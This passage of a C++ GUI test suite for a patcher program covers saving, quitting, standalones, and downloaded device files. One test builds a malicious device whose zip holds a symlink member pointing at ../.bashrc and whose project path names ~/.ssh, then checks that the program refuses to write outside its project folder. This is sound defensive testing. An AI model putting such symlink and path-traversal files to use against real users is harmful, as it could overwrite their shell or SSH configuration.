    const fs::path fixture = fs::path(KIV_TEST_FIXTURES_DIR) / "e2e" / "answer.kivpat";
    ASSERT_TRUE(fs::exists(fixture));
    fs::create_directories(temp_ / "doc");
    fs::copy_file(fixture, temp_ / "doc" / "answer.kivpat");
    const auto kiv_before = fs::last_write_time(kiv_);
    std::string type = cached(build_, "CMAKE_BUILD_TYPE");
    auto app = start({"/bin/bash", std::string(KIV_SOURCE_DIR) + "/scripts/run.sh", "answer.kivpat"}, temp_ / "doc",
                     "run",
                     {"KIV_BUILD_DIR=" + build_.string(), "KIV_BUILD_TYPE=" + (type.empty() ? "Debug" : type),
                      "KIV_CMAKE_ARGS=-DKIV_WITH_UI=ON"});
    ASSERT_TRUE(app->started());
    ASSERT_TRUE(app->wait_for_line("answer: 42", 240s)) << app->out() << app->err();
    // The script's configure and build left the program as it was (the
    // configure rewrites its files, the build then finds nothing to do).
    EXPECT_EQ(fs::last_write_time(kiv_), kiv_before) << "the run script built the program again";

    // The fixture's boxes (patching rectangles) and their texts. OCR reads the
    // narrow space of "trigger b b" as none, so "trigger b" stands for it.
    const struct {
        juce::Rectangle<int> box;
        const char *text;
    } boxes[] = {{{20, 20, 70, 22}, "loadbang"},     {{20, 70, 90, 22}, "trigger b"},
                 {{200, 70, 80, 22}, "trigger 42"},  {{20, 130, 70, 22}, "print left"},
                 {{200, 130, 90, 22}, "print answer"}, {{110, 190, 80, 22}, "print right"}};
    std::string console_text;
    Screen s = grab_until([&](const Screen &s) {
        const Screen::Window *c = s.named(kConsole);
        auto others = s.named_other_than(kConsole);
        if (!c || others.size() != 1) return false;
        console_text = ocr(s.cut(*c), 3);
        return line_with(console_text, {"answer", "42"}) &&
               ocr_contains(box_text(s, *others.front(), boxes[1].box), boxes[1].text);
    });
    const Screen::Window *console = s.named(kConsole);
    ASSERT_NE(console, nullptr);
    // Its stored place (730, 100, 575 wide) reaches past a 1280-pixel screen.
    EXPECT_TRUE(s.image.getBounds().contains(console->bounds)) << console->bounds.toString();
    // No error for the missing audio engine, then the patcher's posts.
    EXPECT_FALSE(ocr_contains(console_text, "KivAudio")) << console_text;
    // A row shows the poster's name and the text: answer • 42.
    EXPECT_TRUE(line_with(console_text, {"answer", "42"})) << console_text;
    EXPECT_TRUE(line_with(console_text, {"left", "bang"})) << console_text;
    auto others = s.named_other_than(kConsole);
    ASSERT_EQ(others.size(), 1u);
    for (const auto &b : boxes) {
        std::string read = box_text(s, *others.front(), b.box);
        EXPECT_TRUE(ocr_contains(read, b.text)) << b.text << " read as: " << read;
    }

    // The canvas, below the window's menu bar.
    int top = 0;
    juce::Image shot = s.canvas(*others.front(), &top);
    ASSERT_TRUE(top > 0 && top < 60) << "no menu bar above the canvas";
    const juce::Colour background = shot.getPixelAt(shot.getWidth() - 3, shot.getHeight() - 3);
    // loadbang at (20, 20): a white box on the background.
    EXPECT_EQ(shot.getPixelAt(60, 30), juce::Colours::white) << "inside loadbang";
    EXPECT_NE(background, juce::Colours::white);
    // The cord from trigger b b's left outlet (bottom at y 92) down to print
    // left's inlet (top at y 130), near x 23: pixels of the cord's colour there,
    // none where no cord runs.
    EXPECT_GT(ink(shot, {18, 97, 12, 28}, background, 40), 20)
        << "between trigger b b and print left";
    EXPECT_EQ(ink(shot, {300, 97, 12, 28}, background, 40), 0) << "where no cord runs";

    EXPECT_EQ(app->err().find("BadAtom"), std::string::npos) << app->err();
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// Quit (Ctrl+Q) with an edited patcher: the save question comes up, and once
// it is answered with Don't Save the program ends (it did not: the question's
// own loop left the message loop asleep with the quit already taken).
TEST_F(ProgramTest, QuitEndsAfterTheSaveQuestionIsAnswered) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path file = write_patcher(temp_ / "doc", "edited.kivpat", "edited", "[60, 80, 400, 300]");
    auto app = start({kiv_.string(), file.string()}, temp_ / "doc", "app");
    ASSERT_TRUE(app->wait_for_line("edited: bang", 60s)) << app->out() << app->err();
    Screen s = grab_until([&](const Screen &s) { return patchers_showing(s, "loadbang", 1); });
    auto patchers = s.named_other_than(kConsole);
    ASSERT_EQ(patchers.size(), 1u) << describe(s);
    const Screen::Window patcher = *patchers.front();
    const juce::Point<int> origin = canvas_origin(s, patcher);
    // Unlocked (Ctrl+E), an object box placed with the key "n": the patcher is edited.
    input.click(origin.x + 300, origin.y + 250);
    input.key("e", true);
    input.move(origin.x + 200, origin.y + 150);
    input.key("n");
    input.type("print x");
    input.key("Return");
    std::this_thread::sleep_for(500ms);
    // The question ("Kiv", centred on the screen): Save, Don't Save, Cancel
    // along its bottom, Don't Save in the middle. (The keys may go elsewhere
    // for a moment: the canvas is clicked and Ctrl+Q pressed again.)
    const Screen::Window *question = nullptr;
    for (int attempt = 0; attempt < 3 && !question; ++attempt) {
        input.click(origin.x + 300, origin.y + 250);
        std::this_thread::sleep_for(300ms);
        input.key("q", true);
        s = grab_until([&](const Screen &s) { return s.named("Kiv") != nullptr; }, 10s);
        question = s.named("Kiv");
    }
    ASSERT_NE(question, nullptr) << describe(s);
    EXPECT_TRUE(ocr_contains(ocr(s.cut(*question), 2), "Save changes")) << ocr(s.cut(*question), 2);
    // A click that comes before the question takes input is lost: it is clicked
    // again while the question is still on the screen. Once the question has
    // gone, the program must end.
    const juce::Point<int> dont_save{question->bounds.getCentreX(), question->bounds.getBottom() - 16};
    int status = -1;
    for (int attempt = 0; attempt < 3; ++attempt) {
        input.click(dont_save.x, dont_save.y);
        if ((status = app->wait(8s)) != -1) break;
        s = grab_until([&](const Screen &s) { return s.named("Kiv") == nullptr; }, 2s);
        std::printf("after click %d the question is %s\n", attempt + 1, s.named("Kiv") ? "still up" : "gone");
        if (!s.named("Kiv")) {
            status = app->wait(30s);
            break;
        }
    }
    EXPECT_EQ(status, 0) << "the program did not end after Don't Save\n" << app->err() << app->stacks();
}

// Save (Ctrl+S) on a patcher that has its file: the file is written without a
// dialog and its savebang bangs once, after the write (a print in the console).
TEST_F(ProgramTest, SaveMakesSavebangBang) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    fs::create_directories(temp_ / "doc");
    const fs::path file = temp_ / "doc" / "saver.kivpat";
    std::ofstream(file) << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [
        {"box": {"id": "l", "kivclass": "newobj", "text": "loadbang", "patching_rect": [10, 10, 80, 22]}},
        {"box": {"id": "s", "kivclass": "newobj", "text": "savebang", "patching_rect": [120, 10, 80, 22]}},
        {"box": {"id": "p", "kivclass": "newobj", "text": "print opened", "patching_rect": [10, 60, 80, 22]}},
        {"box": {"id": "q", "kivclass": "newobj", "text": "print saved", "patching_rect": [120, 60, 80, 22]}}],
      "lines": [{"patchline": {"source": ["l", 0], "destination": ["p", 0]}},
                {"patchline": {"source": ["s", 0], "destination": ["q", 0]}}]}})";
    const auto written = fs::last_write_time(file);
    auto app = start({kiv_.string(), file.string()}, temp_ / "doc", "app");
    ASSERT_TRUE(app->wait_for_line("opened: bang", 60s)) << app->out() << app->err();
    Screen s = grab_until([&](const Screen &s) { return patchers_showing(s, "loadbang", 1); });
    auto patchers = s.named_other_than(kConsole);
    ASSERT_EQ(patchers.size(), 1u) << describe(s);
    const juce::Point<int> origin = canvas_origin(s, *patchers.front());
    EXPECT_EQ(app->out().find("saved: bang"), std::string::npos) << "a bang before any save";
    // The keys go where the canvas was clicked; a press lost before the
    // window takes keys is made again.
    bool banged = false;
    for (int attempt = 0; attempt < 3 && !banged; ++attempt) {
        input.click(origin.x + 300, origin.y + 200);
        input.key("s", true);
        banged = app->wait_for_line("saved: bang", 10s);
    }
    EXPECT_TRUE(banged) << app->out() << app->err();
    EXPECT_NE(fs::last_write_time(file), written);
    app->terminate();
}

// ---- standalones: a copy of the installed program beside a collective named after it ----

std::string be32(uint32_t v) {
    return std::string{char(v >> 24), char(v >> 16), char(v >> 8), char(v)};
}
std::string chunk(const char *type, const std::string &data) {
    return std::string(type, 4) + be32(uint32_t(8 + data.size())) + data;
}
std::string strchunk(const char *type, const std::string &text) {
    std::string d = text + '\0';
    while (d.size() % 4) d += '\0';
    return chunk(type, d);
}

// A collective of one patcher entry (opened at load unless asked), written byte by byte.
std::string collective_of(const std::string &name, const std::string &patcher, uint32_t flags = 1) {
    std::string dire = chunk("type", "JSON") + strchunk("fnam", name) + chunk("sz32", be32(uint32_t(patcher.size()))) +
                       chunk("of32", be32(16)) + chunk("vers", be32(0)) + chunk("flag", be32(flags)) +
                       chunk("mdat", be32(0));
    uint64_t dir = 16 + patcher.size();
    return chunk("kv@c", be32(uint32_t(dir >> 32)) + be32(uint32_t(dir))) + patcher + chunk("dlst", chunk("dire", dire));
}

const juce::Rectangle<int> kCommentBox(10, 110, 160, 22);

class StandaloneTest : public ProgramTest {
protected:
    void SetUp() override {
        ProgramTest::SetUp();
        if (IsSkipped()) return;
        // The program as an installation puts it: <prefix>/bin and <prefix>/share/kiv.
        prefix_ = temp_ / "prefix";
        Program install({"/usr/bin/env", "cmake", "--install", build_.string(), "--prefix", prefix_.string()}, temp_,
                        {}, temp_ / "logs", "install");
        ASSERT_EQ(install.wait(120s), 0) << install.out() << install.err();
        bin_ = prefix_ / "bin";
        ASSERT_TRUE(fs::exists(bin_ / "kiv"));
        for (const char *copy : {"Drone", "Drone2"}) fs::copy_file(bin_ / "kiv", bin_ / copy);
    }
    void write_collective(const std::string &bytes) { std::ofstream(bin_ / "Drone.kvf", std::ios::binary) << bytes; }
    fs::path prefix_, bin_;
};

TEST_F(StandaloneTest, AProgramBesideItsCollectiveStartsIntoIt) {
    std::string patcher = R"({"patcher": {"rect": [60, 80, 320, 220], "boxes": [
        {"box": {"id": "l", "kivclass": "newobj", "text": "loadbang", "patching_rect": [10, 10, 80, 22]}},
        {"box": {"id": "p", "kivclass": "newobj", "text": "print", "patching_rect": [10, 60, 80, 22]}},
        {"box": {"id": "c", "kivclass": "comment", "text": "standalone ok", "patching_rect": [10, 110, 160, 22]}}],
      "lines": [{"patchline": {"source": ["l", 0], "destination": ["p", 0]}}]}})";
    // The start-up trace (a run without windows, so the patcher is not one
    // opened at load): the second stage ends at the standalone slot.
    write_collective(collective_of("main.kivpat", patcher, 0));
    auto trace = start({(bin_ / "Drone").string(), "--startup-trace"}, temp_, "trace");
    ASSERT_EQ(trace->wait(120s), 0) << trace->err();
    std::string last;
    std::istringstream lines(trace->out());
    for (std::string l; std::getline(lines, l);)
        if (l.rfind("stage 2: ", 0) == 0) last = l;
    EXPECT_EQ(last, "stage 2: standalone") << trace->out();

    write_collective(collective_of("main.kivpat", patcher));

    auto app = start({(bin_ / "Drone").string()}, temp_, "drone");
    ASSERT_TRUE(app->wait_for_line("print: bang", 60s)) << app->out() << app->err();
    std::string read;
    Screen s = grab_until([&](const Screen &s) {
        auto windows = s.named_other_than(kConsole);
        if (windows.size() != 1) return false;
        read = box_text(s, *windows.front(), kCommentBox);
        return ocr_contains(read, "standalone ok");
    });
    auto windows = s.named_other_than(kConsole);
    ASSERT_EQ(windows.size(), 1u) << describe(s);
    EXPECT_TRUE(ocr_contains(read, "standalone ok")) << read;
    EXPECT_EQ(s.named(kConsole), nullptr) << "a standalone shows no console window";
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(StandaloneTest, ACopyUnderAnotherNameIsTheEditingEnvironment) {
    write_collective(collective_of("main.kivpat", R"({"patcher": {"boxes": []}})"));
    auto app = start({(bin_ / "Drone2").string()}, temp_, "drone2");
    Screen s = grab_until([&](const Screen &s) { return s.named(kConsole) != nullptr; });
    EXPECT_NE(s.named(kConsole), nullptr) << describe(s);
    EXPECT_TRUE(s.named_other_than(kConsole).empty()) << describe(s);
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(StandaloneTest, ADamagedCollectiveIsReportedInTheConsole) {
    std::string bytes = collective_of("main.kivpat", R"({"patcher": {"boxes": []}})");
    bytes.resize(bytes.size() - 6);  // the directory runs past the end of the file
    write_collective(bytes);
    auto app = start({(bin_ / "Drone").string()}, temp_, "damaged");
    std::string text;
    Screen s = grab_until([&](const Screen &s) {
        const Screen::Window *c = s.named(kConsole);
        if (!c) return false;
        text = ocr(s.cut(*c), 3);
        return line_with(text, {"Drone.kvf", "making", "directory"});
    });
    EXPECT_TRUE(line_with(text, {"Drone.kvf", "error", "-1", "making", "directory"})) << text;
    EXPECT_TRUE(has_line(app->out(), "error: Drone.kvf: error -1 making directory")) << app->out();
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// ---- a downloaded device: what opening it may write ----

// A collective of several entries (name, bytes, type, flags, date), byte by byte.
struct DeviceEntry {
    std::string name, bytes;
    const char *type;
    uint32_t flags;
};
std::string collective_of(const std::vector<DeviceEntry> &entries) {
    std::string body, dire;
    uint32_t at = 16;
    for (const DeviceEntry &e : entries) {
        dire += chunk("dire", chunk("type", e.type) + strchunk("fnam", e.name) +
                                  chunk("sz32", be32(uint32_t(e.bytes.size()))) + chunk("of32", be32(at)) +
                                  chunk("vers", be32(0)) + chunk("flag", be32(e.flags)) +
                                  chunk("mdat", be32(3800000000u)));
        body += e.bytes;
        at += uint32_t(e.bytes.size());
    }
    return chunk("kv@c", be32(0) + be32(at)) + body + chunk("dlst", dire);
}

uint32_t crc32_of(const std::string &s) {
    uint32_t c = 0xffffffffu;
    for (unsigned char b : s) {
        c ^= b;
        for (int k = 0; k < 8; ++k) c = (c >> 1) ^ (0xedb88320u & (0u - (c & 1u)));
    }
    return ~c;
}
std::string le16(uint32_t v) { return {char(v), char(v >> 8)}; }
std::string le32(uint32_t v) { return {char(v), char(v >> 8), char(v >> 16), char(v >> 24)}; }

// A stored zip archive of one member that is a symbolic link (name -> target).
std::string zip_with_link(const std::string &name, const std::string &target) {
    const uint32_t crc = crc32_of(target), size = uint32_t(target.size());
    std::string local = le32(0x04034b50) + le16(10) + le16(0) + le16(0) + le16(0) + le16(0x21) + le32(crc) +
                        le32(size) + le32(size) + le16(uint32_t(name.size())) + le16(0) + name + target;
    std::string central = le32(0x02014b50) + le16(0x031e) + le16(10) + le16(0) + le16(0) + le16(0) + le16(0x21) +
                          le32(crc) + le32(size) + le32(size) + le16(uint32_t(name.size())) + le16(0) + le16(0) +
                          le16(0) + le16(0) + le32(0120777u << 16) + le32(0) + name;
    return local + central + le32(0x06054b50) + le16(0) + le16(0) + le16(1) + le16(1) +
           le32(uint32_t(central.size())) + le32(uint32_t(local.size())) + le16(0);
}

// Every item below a folder with its kind, contents or link text, and time,
// leaving out the subtrees named in skip.
std::map<std::string, std::string> listing(const fs::path &root, const std::set<std::string> &skip = {}) {
    std::map<std::string, std::string> out;
    std::error_code ec;
    for (auto it = fs::recursive_directory_iterator(root, ec); !ec && it != fs::recursive_directory_iterator();
         it.increment(ec)) {
        const std::string rel = fs::relative(it->path(), root).string();
        if (skip.count(rel)) {
            it.disable_recursion_pending();
            continue;
        }
        struct stat st {};
        ::lstat(it->path().c_str(), &st);
        std::string what = std::to_string(st.st_mtim.tv_sec) + "." + std::to_string(st.st_mtim.tv_nsec) + " ";
        if (S_ISLNK(st.st_mode))
            what += "link " + fs::read_symlink(it->path()).string();
        else if (S_ISDIR(st.st_mode))
            what += "folder";
        else
            what += "file " + read_file(it->path());
        out[rel] = what;
    }
    return out;
}

// A device downloaded into ~/Downloads and opened once through the program:
// its collective carries a zipped folder with a link member "notes.txt ->
// ../.bashrc" and an entry "notes.txt"; what it names as its development
// folder, and what the user's device project folder already holds, vary.
// Nothing outside the device's project folder changes (the program's own
// default folders aside), ~/.bashrc keeps its text, and the console says why
// what was refused was refused.
TEST_F(ProgramTest, OpeningADownloadedDeviceWritesNowhereItShouldNot) {
    const fs::path home = temp_ / "home", downloads = home / "Downloads", bashrc = home / ".bashrc";
    const fs::path devices = home / "Documents" / "kiv" / "Kiv for Vuro Devices", project = devices / "Lead Project";
    struct Case {
        const char *what;
        std::string devpath;     // the device's development path ("" none)
        long devpathtype;
        std::function<void()> plant;  // what the project folder holds before
        std::vector<const char *> said;
        bool written = false;  // the device's notes.txt lands in its project folder
    };
    const Case cases[] = {
        {"the device names its own folder", ".", 1, [] {},
         {"of the device Lead.akvd is not used (it is not this device's project: no project there was exported as "
         "this device)"}},
        {"the device names ~/.ssh", (home / ".ssh").string(), 2, [] {},
         {"of the device Lead.akvd is not used (it is not this device's project: no project there was exported as "
         "this device)"}},
        {"a link stands at notes.txt in the device's project folder", "", 0,
         [&] {
             fs::create_directories(project);
             fs::create_symlink("../../../../.bashrc", project / "notes.txt");
         },
         {"notes.txt cannot be written in", "a link stands at its name", "was not unfrozen: nothing was written"}},
        {"the user's edited notes.txt and a file where the backup folder goes", "", 0,
         [&] {
             fs::create_directories(project);
             std::ofstream(project / "notes.txt") << "my edits";
             std::ofstream(project / "discarded") << "not a folder";
         },
         {"discarded/discarded_", "cannot be made (a file stands where a folder goes): notes.txt would not be kept",
          "was not unfrozen: nothing was written"}},
        {"an empty project folder: the zipped folder's link member is refused", "", 0,
         [&] { fs::create_directories(project); },
         {"error writing folder to", "incomplete"},
         true},
    };
    int run = 0;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        fs::remove_all(home);
        fs::create_directories(downloads);
        fs::create_directories(home / ".ssh");
        std::ofstream(bashrc) << "# the user's shell settings\n";
        std::ofstream(home / ".ssh" / "authorized_keys") << "ssh-ed25519 AAAA user\n";
        c.plant();
        std::string main = R"({"patcher": {"rect": [60, 80, 300, 200], "boxes": [], "project": {"version": 1,
            "akvdtype": 1633771873, "devpathtype": )" +
                           std::to_string(c.devpathtype) + R"(, "devpath": ")" + c.devpath + R"(", "contents": {}}}})";
        const std::string coll = collective_of({{"Lead.kivpat", main, "JSON", 0x10},
                                                {"notes/zipfolder", zip_with_link("notes.txt", "../.bashrc"), "fold", 0},
                                                {"notes.txt", "device notes", "TEXT", 0}});
        const std::string device = devicefile_encode(0x61616161u, nullptr, coll.data(), uint32_t(coll.size()));
        std::ofstream(downloads / "Lead.akvd", std::ios::binary) << device;
        const auto outside = listing(home, {"Documents"});
        const auto inproject = listing(project);

        auto app = start({kiv_.string(), (downloads / "Lead.akvd").string()}, downloads, "device" + std::to_string(run++));
        // A device whose project has no folder (it names one that is not its
        // own) opens from its collective: nothing is unfrozen, nothing failed,
        // and its window bears its file's name.
        const bool unfreezes = c.devpath.empty();
        if (unfreezes)
            ASSERT_TRUE(app->wait_for_line_containing("unfreezing device...", 60s)) << app->out() << app->err();
        for (const char *fragment : c.said)
            EXPECT_TRUE(app->wait_for_line_containing(fragment, 60s)) << fragment << "\n" << app->out();
        if (!unfreezes) {
            Screen shown = grab_until([](const Screen &s) { return s.named("Lead") != nullptr; });
            EXPECT_NE(shown.named("Lead"), nullptr) << describe(shown);
            EXPECT_EQ(app->out().find("unfreezing device"), std::string::npos) << app->out();
            EXPECT_EQ(app->out().find("unfreezing device:"), std::string::npos) << app->out();
        }
        EXPECT_EQ(app->out().find("unfreeze complete"), std::string::npos) << app->out();
        app->terminate();
        EXPECT_EQ(app->wait(60s), 0);

        EXPECT_EQ(read_file(bashrc), "# the user's shell settings\n");
        EXPECT_EQ(listing(home, {"Documents"}), outside);
        if (!c.written) {
            EXPECT_EQ(listing(project), inproject) << "nothing was written in the project folder either";
            continue;
        }
        EXPECT_FALSE(fs::is_symlink(project / "notes.txt"));
        EXPECT_EQ(read_file(project / "notes.txt"), "device notes");
        EXPECT_FALSE(fs::exists(project / "notes")) << "the zipped folder with a link is not unpacked";
    }
}

// A user's whole task, with real pointer and key events, the program started
// as the README starts it: a new patcher; a message box holding 5, an object
// box "+ 1" and a print box placed by the shipped single-key commands, each
// seen drawn with its whole text; two cords drawn by dragging; the patcher
// locked and the message clicked; the console shows "print: 6"; the patcher
// saved through the save dialog; the program quit and started again on the
// file: the same three boxes (and no others), texts and cords in the file and
// on the screen.
void ProgramTest::whole_task() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    fs::create_directories(temp_ / "doc");
    const fs::path saved = temp_ / "doc" / "whole.kivpat";
    std::string type = cached(build_, "CMAKE_BUILD_TYPE");
    const std::vector<std::string> run_env{"KIV_BUILD_DIR=" + build_.string(),
                                           "KIV_BUILD_TYPE=" + (type.empty() ? "Debug" : type),
                                           "KIV_CMAKE_ARGS=-DKIV_WITH_UI=ON"};
    const std::string run = std::string(KIV_SOURCE_DIR) + "/scripts/run.sh";
    // A user's pace: two clicks on the empty canvas closer together than the
    // double-click time would make an object box, and a person never clicks
    // that fast between two steps. (Nothing is waited for with it: every
    // result is waited for by a polled condition.)
    auto user_pause = [] { std::this_thread::sleep_for(600ms); };
    // The text in a box of a patcher window's canvas (its canvas rectangle).
    auto read_box = [&](const Screen &s, const Screen::Window &w, juce::Rectangle<int> box) {
        const auto area = s.image.getBounds().getIntersection(box + canvas_origin(s, w));
        if (area.isEmpty()) return std::string();
        juce::Image img = s.image.getClippedImage(area).createCopy();
        keep_image(img, "box-" + std::to_string(box.getY()));
        return ocr(img, 4);
    };
    auto app = start({"/bin/bash", run}, temp_ / "doc", "first", run_env);
    ASSERT_TRUE(app->started());
    Screen s = grab_until([&](const Screen &s) { return s.named(kConsole) != nullptr; }, 240s);
    const Screen::Window *console = s.named(kConsole);
    ASSERT_NE(console, nullptr) << app->err();

    // New Patcher (Ctrl+N) after a click on the console: without a window
    // manager the keyboard focus stays nowhere once an earlier program's
    // window went, until a window is clicked. The keys are pressed again if
    // no window came. (On a loaded machine a new window of the debug build can
    // take many seconds to show: the waits are long, and a press is never
    // repeated while a window may still be coming.)
    for (int attempt = 0; attempt < 3; ++attempt) {
        // A window the last press made may come after the wait: never press twice for it.
        if (attempt > 0) {
            s = grab_until([&](const Screen &s) { return !s.named_other_than(kConsole).empty(); }, 15s);
            if (!s.named_other_than(kConsole).empty()) {
                s = grab_until([&](const Screen &s) {
                    auto others = s.named_other_than(kConsole);
                    return others.size() == 1 && canvas_origin(s, *others.front()).x > others.front()->bounds.getX();
                });
                break;
            }
        }
        input.click(console->bounds.getCentreX(), console->bounds.getCentreY());
        user_pause();
        input.key("n", true);
        // The new window counts once it is drawn: its canvas sits inside its frame.
        s = grab_until(
            [&](const Screen &s) {
                auto others = s.named_other_than(kConsole);
                return others.size() == 1 && canvas_origin(s, *others.front()).x > others.front()->bounds.getX();
            },
            45s);
        if (!s.named_other_than(kConsole).empty()) break;
    }
    auto patchers = s.named_other_than(kConsole);
    ASSERT_EQ(patchers.size(), 1u) << describe(s);
    const Screen::Window patcher = *patchers.front();
    const juce::Point<int> origin = canvas_origin(s, patcher);
    ASSERT_GT(origin.x, patcher.bounds.getX()) << describe(s);
    // A canvas point on the screen.
    auto at = [&](int x, int y) { return origin + juce::Point<int>(x, y); };
    auto click = [&](int x, int y) { input.click(at(x, y).x, at(x, y).y); };
    // A box placed by its key at the pointer, after a click on the empty
    // canvas (nothing selected), and typed; it counts once it is drawn
    // there: most of its corner differs from the canvas, which only its grid
    // dots mark. (Whether it took the whole text, under a window manager that
    // might give the keys to a new window, the file and the reopened patcher
    // show.)
    const juce::Colour canvas_colour = s.image.getPixelAt(at(330, 330).x, at(330, 330).y);
    auto place = [&](const char *key, const std::string &text, int x, int y) {
        click(330, 330);  // the empty canvas: nothing selected
        input.move(at(x, y).x, at(x, y).y);
        user_pause();
        input.key(key);
        input.type(text);
        input.key("Return");
        s = grab_until([&](const Screen &s) {
            const auto area = s.image.getBounds().getIntersection({at(x, y).x, at(x, y).y, 24, 20});
            return !area.isEmpty() && ink(s.image.getClippedImage(area).createCopy(), {0, 0, area.getWidth(),
                                                                                        area.getHeight()},
                                          canvas_colour, 4) > 200;
        }, 30s);
        user_pause();
    };
    // Boxes at grid points (the grid snaps new boxes to multiples of 15).
    place("m", "5", 45, 45);
    place("n", "+ 1", 45, 120);
    place("n", "print", 45, 195);
    click(330, 330);
    user_pause();
    // Cords: from each box's outlet (bottom-left) to the next box's inlet
    // (top-left), each pressed once the pointer has rested on the outlet.
    auto cord = [&](juce::Point<int> from, juce::Point<int> to) {
        input.move(from.x, from.y);
        user_pause();
        input.drag(from.x, from.y, to.x, to.y);
        user_pause();
    };
    cord(at(49, 65), at(52, 124));
    cord(at(49, 140), at(52, 199));
    // Lock (Ctrl+E), click the message box; clicked again while no result
    // shows (a click before the lock took effect selects the box).
    input.move(at(330, 330).x, at(330, 330).y);
    input.key("e", true);
    bool printed = false;
    for (int attempt = 0; attempt < 3 && !printed; ++attempt) {
        user_pause();
        click(60, 55);
        printed = app->wait_for_line("print: 6", attempt < 2 ? 10s : 30s);
    }
    if (!printed) keep_image(grab().image, "not-printed");
    ASSERT_TRUE(printed) << app->out() << app->err();

    // Save (Ctrl+S in the patcher): the save dialog, titled "Save As", comes
    // up with the keyboard in its name field and the proposed name selected:
    // the full name typed at once replaces it (no click into the field).
    input.key("s", true);
    s = grab_until([&](const Screen &s) {
        const Screen::Window *d = s.named("Save As");
        return d && ocr_contains(ocr(s.cut(*d), 2), "Untitled");
    }, 30s);
    keep_image(s.image, "dialog");
    const Screen::Window *dialog = s.named("Save As");
    ASSERT_NE(dialog, nullptr) << "no window titled Save As\n" << describe(s);
    user_pause();
    // The dialog takes the keyboard when it opens, with or without a window
    // manager (which hands it the focus a moment after it maps it): the keys
    // are typed once it has it, with no click into the field.
    for (auto end = Clock::now() + 20s; focused_window_name() != "Save As" && Clock::now() < end;)
        std::this_thread::sleep_for(50ms);
    EXPECT_EQ(focused_window_name(), "Save As") << "the save dialog did not take the keyboard";
    input.type(saved.string());
    // The first Return takes the folder from the full name, the second saves.
    input.key("Return");
    user_pause();
    input.key("Return");
    for (auto end = Clock::now() + 30s; !fs::exists(saved) && Clock::now() < end;) std::this_thread::sleep_for(100ms);
    ASSERT_TRUE(fs::exists(saved)) << describe(grab());
    // The dialog has gone: only the console and the patcher show.
    s = grab_until([&](const Screen &s) { return s.named_other_than(kConsole).size() == 1; }, 30s);

    // Window > Console (Ctrl+M) brings the console in front; it shows the post.
    // (The keys may go elsewhere for a moment, as after the save dialog: the
    // patcher's empty canvas is clicked and the keys pressed again.)
    std::string console_text;
    for (int attempt = 0; attempt < 3; ++attempt) {
        if (attempt > 0) click(330, 330);
        input.key("m", true);
        s = grab_until([&](const Screen &s) {
            const Screen::Window *c = s.named(kConsole);
            if (!c) return false;
            console_text = ocr(s.cut(*c), 3);
            return line_with(console_text, {"print", "6"});
        }, 15s);
        if (line_with(console_text, {"print", "6"})) break;
    }
    EXPECT_TRUE(line_with(console_text, {"print", "6"})) << console_text;
    if (const Screen::Window *c = s.named(kConsole)) keep_image(s.cut(*c), "console");

    // Quit (Ctrl+Q in the console, clicked for the keys): the program ends on
    // its own, asking nothing (the patcher is saved).
    // (The console may not yet have the keyboard when the keys arrive: it is
    // clicked and the keys pressed again while the program runs.)
    int status = -1;
    for (int attempt = 0; attempt < 3 && status != 0; ++attempt) {
        if (const Screen::Window *c = s.named(kConsole))
            input.click(c->bounds.getCentreX(), c->bounds.getBottom() - 60);
        input.key("q", true);
        status = app->wait(attempt < 2 ? 10s : 60s);
    }
    if (status != 0) keep_image(grab().image, "not-quit");
    ASSERT_EQ(status, 0) << app->err();
    app.reset();

    // The file: the three boxes with their classes and texts, no other box,
    // and the two cords.
    const juce::var file = juce::JSON::parse(juce::String(read_file(saved)));
    const juce::var *boxes = file["patcher"]["boxes"].getArray() ? &file["patcher"]["boxes"] : nullptr;
    ASSERT_NE(boxes, nullptr) << read_file(saved);
    EXPECT_EQ(boxes->getArray()->size(), 3) << read_file(saved);
    std::map<std::string, std::string> ids;  // text -> id
    for (const juce::var &b : *boxes->getArray()) {
        const juce::var box = b["box"];
        const std::string cls = box["kivclass"].toString().toStdString(), text = box["text"].toString().toStdString();
        ids[text] = box["id"].toString().toStdString();
        EXPECT_EQ(cls, text == "5" ? "message" : "newobj") << text;
    }
    ASSERT_EQ(ids.size(), 3u) << read_file(saved);
    EXPECT_TRUE(ids.count("5") && ids.count("+ 1") && ids.count("print")) << read_file(saved);
    std::set<std::pair<std::string, std::string>> cords;
    if (const auto *lines = file["patcher"]["lines"].getArray())
        for (const juce::var &l : *lines)
            cords.insert({l["patchline"]["source"][0].toString().toStdString(),
                          l["patchline"]["destination"][0].toString().toStdString()});
    EXPECT_EQ(cords, (std::set<std::pair<std::string, std::string>>{{ids["5"], ids["+ 1"]}, {ids["+ 1"], ids["print"]}}))
        << read_file(saved);

    // Opened again: the same boxes show their texts and the cords their ink.
    const std::string before = read_file(saved);
    auto again = start({"/bin/bash", run, saved.string()}, temp_ / "doc", "again", run_env);
    s = grab_until([&](const Screen &s) {
        auto others = s.named_other_than(kConsole);
        return others.size() == 1 && ocr_contains(read_box(s, *others.front(), {45, 195, 60, 22}), "print");
    }, 240s);
    patchers = s.named_other_than(kConsole);
    ASSERT_EQ(patchers.size(), 1u) << describe(s);
    const Screen::Window &w = *patchers.front();
    EXPECT_TRUE(ocr_contains(read_box(s, w, {45, 45, 40, 22}), "5")) << read_box(s, w, {45, 45, 40, 22});
    EXPECT_TRUE(line_with(read_box(s, w, {45, 120, 40, 22}), {"+", "1"})) << read_box(s, w, {45, 120, 40, 22});
    EXPECT_TRUE(ocr_contains(read_box(s, w, {45, 195, 60, 22}), "print")) << read_box(s, w, {45, 195, 60, 22});
    const juce::Point<int> o = canvas_origin(s, w);
    juce::Image canvas = s.image.getClippedImage(s.image.getBounds().getIntersection({o.x, o.y, 400, 300})).createCopy();
    keep_image(canvas, "reopened");
    const juce::Colour background = canvas.getPixelAt(300, 250);
    EXPECT_GT(ink(canvas, {44, 72, 12, 42}, background, 40), 10) << "no cord from the message to + 1";
